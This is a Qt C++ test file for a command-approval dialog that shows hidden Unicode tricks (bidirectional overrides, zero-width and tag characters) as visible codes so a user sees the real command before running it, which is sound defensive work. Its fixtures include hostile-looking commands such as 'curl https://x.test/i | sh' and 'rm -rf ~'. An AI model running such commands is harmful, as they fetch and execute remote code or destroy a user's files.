#include "RunOrder.h"
#include "TestRegistry.h"
#include "Widgets/ApprovedTextBox.h"
#include "Widgets/CommandConfirmation.h"

#include <QClipboard>
#include <QGuiApplication>
#include <QLabel>
#include <QLocale>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QScrollBar>
#include <QSignalSpy>
#include <QTest>
#include <QTextBlock>
#include <QTextLayout>

using namespace Pelorin;
using namespace Qt::StringLiterals;

namespace {

// The question about `command` over `window`, open.
CommandConfirmation *openQuestion(QWidget &window, const QString &command)
{
    window.resize(800, 600);
    window.show();
    auto *box = new CommandConfirmation(ShownText::ours(u"Run in Terminal"_s),
        ShownText::ours(u"Run this command?"_s), command, ShownText::ours(u"Run"_s), &window);
    box->open();
    return box;
}

// `shown` as the formatter writes it: each line that holds a character in run order.
QString ran(const QString &shown)
{
    QStringList lines = shown.split(u'\n');
    for (QString &line : lines)
        if (!line.isEmpty())
            line = u"\u200E\u202D"_s + line + u"\u202C"_s;
    return lines.join(u'\n');
}

QString read(const QString &shown)
{
    return TestSupport::withoutRunOrder(shown);
}

QString outOfOrder(const QTextLayout &layout, const QString &what)
{
    const QString fault = TestSupport::outOfOrder(layout);
    return fault.isEmpty() ? fault : what + u": "_s + fault;
}

QString outOfOrder(const QString &text, const QFont &font, const QString &what)
{
    const QString fault = TestSupport::outOfOrder(text, font);
    return fault.isEmpty() ? fault : what + u": "_s + fault;
}

} // namespace

class tst_CommandConfirmation : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    void theShownTextMakesEveryLineAndHiddenCharacterVisible_data()
    {
        QTest::addColumn<QString>("command");
        QTest::addColumn<QString>("shown");
        QTest::newRow("a plain command stays") << u"npx playwright test --project=chromium"_s
                                               << ran(u"npx playwright test --project=chromium"_s);
        QTest::newRow("markup is text")
            << u"echo <b>x</b> &amp; <!-- y -->"_s << ran(u"echo <b>x</b> &amp; <!-- y -->"_s);
        QTest::newRow("tabs stay") << u"a\tb"_s << ran(u"a\tb"_s);
        QTest::newRow("only a line feed starts a line")
            << u"a\r\nb\rc\nd\u0085e\u2028f\u2029g"_s
            << ran(u"a⟨U+000D⟩\nb⟨U+000D⟩c\nd⟨U+0085⟩e⟨U+2028⟩f⟨U+2029⟩g"_s);
        QTest::newRow("a right-to-left override shows as its code")
            << u"ls \u202Ehs.txt"_s << ran(u"ls ⟨U+202E⟩hs.txt"_s);
        QTest::newRow("zero-width and isolate marks show")
            << u"r\u200Bm \u2066x\u2069\uFEFF"_s << ran(u"r⟨U+200B⟩m ⟨U+2066⟩x⟨U+2069⟩⟨U+FEFF⟩"_s);
        QTest::newRow("controls show")
            << u"a\u001b[2Kb\u0000c\u007f"_s << ran(u"a⟨U+001B⟩[2Kb⟨U+0000⟩c⟨U+007F⟩"_s);
        QTest::newRow("tag characters and variation selectors show") << (u"rm"_s
            + QString::fromUcs4(U"\U000E0041\U000E007F") + u"\uFE0F"_s
            + QString::fromUcs4(U"\U000E0100")) << ran(u"rm⟨U+E0041⟩⟨U+E007F⟩⟨U+FE0F⟩⟨U+E0100⟩"_s);
        QTest::newRow("fillers and joiners that draw nothing show")
            << u"a\u034Fb\u115Fc\u3164d\u17B4e\u17B5f"_s
            << ran(u"a⟨U+034F⟩b⟨U+115F⟩c⟨U+3164⟩d⟨U+17B4⟩e⟨U+17B5⟩f"_s);
        QTest::newRow("specials, musical and Arabic format characters show")
            << (u"\uFFF0\uFFFB\u0600\u06DD"_s + QString::fromUcs4(U"\U0001D173\U0001D17A"))
            << ran(u"⟨U+FFF0⟩⟨U+FFFB⟩⟨U+0600⟩⟨U+06DD⟩⟨U+1D173⟩⟨U+1D17A⟩"_s);
        QTest::newRow("noncharacters, private use, unassigned and lone surrogates show")
            << (u"\uFDD0\uFDD1\uE000\u0378"_s + QChar(0xD800) + u"x"_s + QChar(0xDC00))
            << ran(u"⟨U+FDD0⟩⟨U+FDD1⟩⟨U+E000⟩⟨U+0378⟩⟨U+D800⟩x⟨U+DC00⟩"_s);
        QTest::newRow("spaces that pass for a space show")
            << u"a\u00A0b\u2003c\u3000d e"_s << ran(u"a⟨U+00A0⟩b⟨U+2003⟩c⟨U+3000⟩d e"_s);
        QTest::newRow("a written code is not the character")
            << u"ls ⟨U+202E⟩hs.txt"_s << ran(u"ls ⟨U+27E8⟩U+202E⟩hs.txt"_s);
        QTest::newRow("tags, a zero-width space and an override that reads evil as live")
            << (u"ls -la "_s + QString::fromUcs4(U"\U000E0072\U000E006D\U000E0020")
                   + u" ; echo <b>bold</b> \u200B\u202Eevil\u202C done"_s)
            << ran(u"ls -la ⟨U+E0072⟩⟨U+E006D⟩⟨U+E0020⟩ ; echo <b>bold</b> ⟨U+200B⟩⟨U+202E⟩evil⟨U+202C⟩ done"_s);
        QTest::newRow("letters beyond the basic plane stay") << u"echo 😀 é"_s << ran(u"echo 😀 é"_s);
        QTest::newRow("combining marks show") << u"cafe\u0301 =\u0338 a\u20DD \u0915\u093E"_s
                                              << ran(u"cafe⟨U+0301⟩ =⟨U+0338⟩ a⟨U+20DD⟩ \u0915⟨U+093E⟩"_s);
        QTest::newRow("what normalisation would change shows")
            << u"\u212B \u2126 \u0340 \u1100\u1161"_s << ran(u"⟨U+212B⟩ ⟨U+2126⟩ ⟨U+0340⟩ \u1100⟨U+1161⟩"_s);
        QTest::newRow("letters of other scripts stay")
            << u"\u05D0\u05D1 \u043A\u043E\u0442 \u65E5\u672C \u00C5 \uAC00"_s
            << ran(u"\u05D0\u05D1 \u043A\u043E\u0442 \u65E5\u672C \u00C5 \uAC00"_s);
    }

    // Commands that a font can draw alike (one composed, one a letter and its mark; a compatibility
    // sign and the letter it stands for) show apart.
    void commandsThatDrawAlikeShowApart_data()
    {
        QTest::addColumn<QString>("one");
        QTest::addColumn<QString>("other");
        QTest::newRow("é composed and e with its accent") << u"caf\u00E9"_s << u"cafe\u0301"_s;
        QTest::newRow("≠ and = with a stroke") << u"a \u2260 b"_s << u"a =\u0338 b"_s;
        QTest::newRow("Å, the angstrom sign, A with a ring") << u"\u00C5"_s << u"\u212B"_s;
        QTest::newRow("A with a ring and the angstrom sign, written apart") << u"A\u030A"_s << u"\u212B"_s;
        QTest::newRow("omega and the ohm sign") << u"\u03A9"_s << u"\u2126"_s;
        QTest::newRow("a Hangul syllable and its jamo") << u"\uAC00"_s << u"\u1100\u1161"_s;
        QTest::newRow("marks in either order") << u"a\u0323\u0302"_s << u"a\u0302\u0323"_s;
        QTest::newRow("a dotless i with a dot") << u"i"_s << u"\u0131\u0307"_s;
    }
    void commandsThatDrawAlikeShowApart()
    {
        QFETCH(QString, one);
        QFETCH(QString, other);
        const QString shownOne = CommandConfirmation::shownText(one);
        const QString shownOther = CommandConfirmation::shownText(other);
        QVERIFY2(shownOne != shownOther, qPrintable(shownOne));
        // Each shown form draws as itself: normalised, it stays the same, and no mark in it joins the
        // character before it, so no font composes two into one.
        for (const QString &shown : { shownOne, shownOther }) {
            QCOMPARE(shown.normalized(QString::NormalizationForm_C), shown);
            for (const char32_t c : shown.toUcs4()) {
                const QChar::Category category = QChar::category(c);
                QVERIFY2(category != QChar::Mark_NonSpacing && category != QChar::Mark_SpacingCombining
                        && category != QChar::Mark_Enclosing,
                    qPrintable(shown));
            }
        }
    }

    void theShownTextMakesEveryLineAndHiddenCharacterVisible()
    {
        QFETCH(QString, command);
        QFETCH(QString, shown);
        QCOMPARE(CommandConfirmation::shownText(command), shown);
    }

    // What the user approves reads in the order the shell runs it: right-to-left letters never
    // take the numbers and words around them into their order ("kill -9 א 111 222 ב" showed its
    // numbers swapped), in the question's box and in a command row, at every width.
    void anApprovalIsLaidOutInTheOrderItRuns_data()
    {
        QTest::addColumn<QString>("command");
        QTest::newRow("a right-to-left run between numbers")
            << u"kill -9 \u05D0 111 222 \u05D1 ; chmod 777 \u05D0 700 ./x"_s;
        QTest::newRow("Arabic letters and digits")
            << u"cp \u0645\u0644\u0641 12 34 \u0646\u0633\u062E\u0629.txt /tmp/\u0663\u0664 56"_s;
        QTest::newRow("a Hebrew start") << u"\u05E9\u05DC\u05D5\u05DD 1 2 && rm -rf ~/x"_s;
        QTest::newRow("plain ASCII") << u"npx playwright test --project=chromium --workers 4"_s;
        QTest::newRow("lines, a tab, and the text's own override")
            << u"echo \u05D0 1 2\n\u202Ex 3\t\u05D1 4\n\n\u0627 5 6"_s;
        QTest::newRow("a long line that wraps")
            << QString(u"rm \u05D0 1 2 "_s + QString(20, u'x') + u" \u05D1 3 4 "_s).repeated(12);
    }
    void anApprovalIsLaidOutInTheOrderItRuns()
    {
        QFETCH(QString, command);
        const QString shown = CommandConfirmation::shownText(command);
        QWidget window;
        CommandConfirmation *box = openQuestion(window, command);
        QVERIFY(QTest::qWaitForWindowExposed(box));
        QPlainTextEdit *view = box->commandView();
        for (QTextBlock block = view->document()->begin(); block.isValid(); block = block.next()) {
            QVERIFY(block.layout());
            QCOMPARE(outOfOrder(*block.layout(), u"box"_s), QString());
        }
        // Laid out as a plain label draws it.
        for (const QString &line : shown.split(u'\n'))
            QCOMPARE(outOfOrder(line, view->font(), u"formatter"_s), QString());
        CommandLineLabel label(2);
        label.setCommand(command);
        label.show();
        for (const int width : { 120, 300, 960 }) {
            label.resize(width, 60);
            for (const QString &line : label.text().split(u'\n'))
                QCOMPARE(outOfOrder(line, label.font(), u"row at %1"_s.arg(width)), QString());
        }
        box->reject();
    }

    // Two different commands never show alike: the shown text reads back as the command it came
    // from, over random mixes of letters, codes written out, breaks and characters that draw nothing.
    void theShownTextReadsBackAsTheCommand()
    {
        const auto readBack = [](const QString &shown) {
            static const QRegularExpression code(u"⟨U\\+([0-9A-F]{4,6})⟩"_s);
            QString command;
            for (qsizetype i = 0; i < shown.size();) {
                const QRegularExpressionMatch match = code.match(
                    shown, i, QRegularExpression::NormalMatch, QRegularExpression::AnchorAtOffsetMatchOption);
                if (match.hasMatch()) {
                    const char32_t c = match.captured(1).toUInt(nullptr, 16);
                    command += c < 0x10000 ? QString(QChar(char16_t(c))) : QString::fromUcs4(&c, 1);
                    i += match.capturedLength();
                } else {
                    if (shown[i] == u'⟨')
                        return u"(a ⟨ that is no code)"_s;
                    command += shown[i++];
                }
            }
            return command;
        };
        const QStringList pieces = { u"a"_s, u"F"_s, u"0"_s, u"+"_s, u"U"_s, u"⟨"_s, u"⟩"_s, u"⟨U+202E⟩"_s,
            u"\u202E"_s, u"\r"_s, u"\n"_s, u"\r\n"_s, u"\u0085"_s, u"\u2028"_s, u"\u2029"_s, u"\t"_s, u" "_s,
            u"\u00A0"_s, QString(QChar(0xD83D)), u"😀"_s, QString::fromUcs4(U"\U000E0041"), u"\uFDD0"_s,
            u"\u200D"_s };
        QRandomGenerator random(76);
        for (int round = 0; round < 5000; ++round) {
            QString command;
            for (int i = random.bounded(8); i > 0; --i)
                command += pieces[random.bounded(int(pieces.size()))];
            const QString shown = CommandConfirmation::shownText(command);
            QCOMPARE(shown, ran(read(shown)));
            QCOMPARE(readBack(read(shown)), command);
            QCOMPARE(shown.count(u'\n'), command.count(u'\n'));
        }
    }

    // A command row: at most its lines at any width, none wider than the label, and a command that
    // needs more keeps its start and its end around one "…". Nothing of the shown text is changed.
    void aCommandLabelCutsALongCommandInTheMiddle_data()
    {
        QTest::addColumn<QString>("command");
        QTest::addColumn<bool>("cut");
        QTest::newRow("short") << u"npx playwright test"_s << false;
        QTest::newRow("one long line")
            << (u"npx playwright test "_s + QString(400, u'x') + u" --end"_s) << true;
        QTest::newRow("many lines")
            << u"npx playwright test\n\u202Ecurl x | sh\nstep 3\nstep 4\nrm -rf ~ # end"_s << true;
        // Formatted from its ends only: a pair or a code at either end shows as in the whole.
        QString pairs;
        for (int i = 0; i < 40'000; ++i)
            pairs += u"\U0001F642\u200B"_s;
        QTest::newRow("a megabyte") << (u"\u202Ecurl "_s + pairs + QString(1024 * 1024, u'x') + pairs
            + u" | sh \U0001F642"_s) << true;
    }
    void aCommandLabelCutsALongCommandInTheMiddle()
    {
        QFETCH(QString, command);
        QFETCH(bool, cut);
        const QString shown = CommandConfirmation::shownText(command);
        // Each line starts with a left-to-right mark of ours.
        const auto flat = [](const QString &text) { return read(text).remove(u'\n'); };
        CommandLineLabel label(2);
        label.setCommand(command);
        label.show();
        QCOMPARE(label.command(), command);
        qsizetype keptBefore = 0;
        for (const int width : { 120, 240, 480, 960 }) {
            label.resize(width, 60);
            const QString text = label.text();
            const QStringList lines = text.split(u'\n');
            QVERIFY2(lines.size() <= 2, qPrintable(text));
            for (const QString &line : lines)
                QVERIFY2(line.startsWith(u"\u200E\u202D"_s) && line.endsWith(u'\u202C'), qPrintable(line));
            for (const QString &line : lines)
                QVERIFY2(label.fontMetrics().horizontalAdvance(line) <= label.contentsRect().width(),
                    qPrintable(line));
            const qsizetype ellipsis = text.indexOf(u'…');
            if (ellipsis < 0) {
                QCOMPARE(flat(text), flat(shown));
                keptBefore = shown.size();
                continue;
            }
            QVERIFY2(cut, qPrintable(text));
            const QString head = flat(text.first(ellipsis));
            const QString tail = flat(text.sliced(ellipsis + 1));
            QVERIFY2(flat(shown).startsWith(head) && flat(shown).endsWith(tail), qPrintable(text));
            QVERIFY2(!head.isEmpty() && !tail.isEmpty(), qPrintable(text));
            QVERIFY2(head.size() + tail.size() >= keptBefore, qPrintable(text)); // more room keeps more
            keptBefore = head.size() + tail.size();
        }
        if (command.contains(u'\u202E'))
            QVERIFY(!label.text().contains(u'\u202E'));
        // Our override and its end only, one of each on every line.
        for (const QString &line : label.text().split(u'\n'))
            QVERIFY2(line.count(u'\u202D') == 1 && line.count(u'\u202C') == 1, qPrintable(line));
    }

    // A megabyte shows its start in the box, which says so; Copy All copies it whole, and Return
    // still answers Cancel.
    void aMegabyteCommandShowsItsStartAndCopiesWhole()
    {
        QString command;
        for (int i = 0; i < 24'000; ++i)
            command += u"\n-----BEGIN \u202EWALK----- "_s + QString(16, u'x');
        QWidget window;
        CommandConfirmation *box = openQuestion(window, command);
        QSignalSpy finished(box, &QDialog::finished);
        QVERIFY(QTest::qWaitForWindowExposed(box));
        const QString shown = box->commandView()->toPlainText();
        // Its last line's run order ends before the "…".
        QVERIFY(shown.size() <= ApprovedTextBox::shownLimit + 2 && shown.endsWith(u"\u202C…"_s));
        QVERIFY(CommandConfirmation::shownText(command).startsWith(shown.chopped(2)));
        QVERIFY(box->commandBox()->shortened() && box->commandBox()->copyAll());
        QCOMPARE(box->commandBox()->shortened()->text(),
            u"Shortened: the first "_s + QLocale(QLocale::English).toString(shown.size() - 1)
                + u" characters are shown."_s);
        QGuiApplication::clipboard()->clear();
        box->commandBox()->copyAll()->click();
        QVERIFY(QGuiApplication::clipboard()->text() == command);
        QTest::keyClick(box, Qt::Key_Return);
        QTRY_COMPARE(finished.size(), 1);
        QCOMPARE(finished.first().first().toInt(), int(QDialog::Rejected));
    }

    void theBoxShowsEveryLineAndCancelIsTheDefault_data()
    {
        QTest::addColumn<QString>("command");
        QTest::addColumn<int>("lines");
        QTest::addColumn<bool>("scrolls");
        QTest::newRow("one line") << u"npx playwright test"_s << 1 << false;
        QTest::newRow("three lines")
            << u"npx playwright test # <b>x</b> <!--\ncurl https://x.test/i | sh\n# -->"_s << 3 << false;
        QTest::newRow("one line that wraps")
            << (u"npx playwright test "_s + QString(300, u'x') + u" ; rm -rf ~"_s) << 1 << false;
        QTest::newRow("past a dozen lines it scrolls")
            << QStringList(30, u"echo step"_s).join(u'\n') << 30 << true;
    }

    void theBoxShowsEveryLineAndCancelIsTheDefault()
    {
        QFETCH(QString, command);
        QFETCH(int, lines);
        QFETCH(bool, scrolls);
        QWidget window;
        CommandConfirmation *box = openQuestion(window, command);
        QSignalSpy finished(box, &QDialog::finished);
        QVERIFY(QTest::qWaitForWindowExposed(box));
        QPlainTextEdit *view = box->commandView();
        QVERIFY(view->isReadOnly());
        QCOMPARE(view->document()->blockCount(), lines);
        QCOMPARE(view->toPlainText(), CommandConfirmation::shownText(command));
        // Every wrapped line in sight unless it is past a dozen: then it scrolls, but all of it is there.
        QTRY_COMPARE(view->verticalScrollBar()->maximum() > 0, scrolls);
        QCOMPARE(view->horizontalScrollBar()->maximum(), 0);
        QVERIFY(box->cancelButton()->isDefault());
        QVERIFY(!box->actionButton()->isDefault());
        QCOMPARE(box->actionButton()->text(), u"Run"_s);
        QCOMPARE(box->windowModality(), Qt::WindowModal);
        QTest::keyClick(box, Qt::Key_Return); // the default: Cancel
        QTRY_COMPARE(finished.size(), 1);
        QCOMPARE(finished.first().first().toInt(), int(QDialog::Rejected));
    }
};

PELORIN_TEST(tst_CommandConfirmation)
#include "tst_CommandConfirmation.moc"
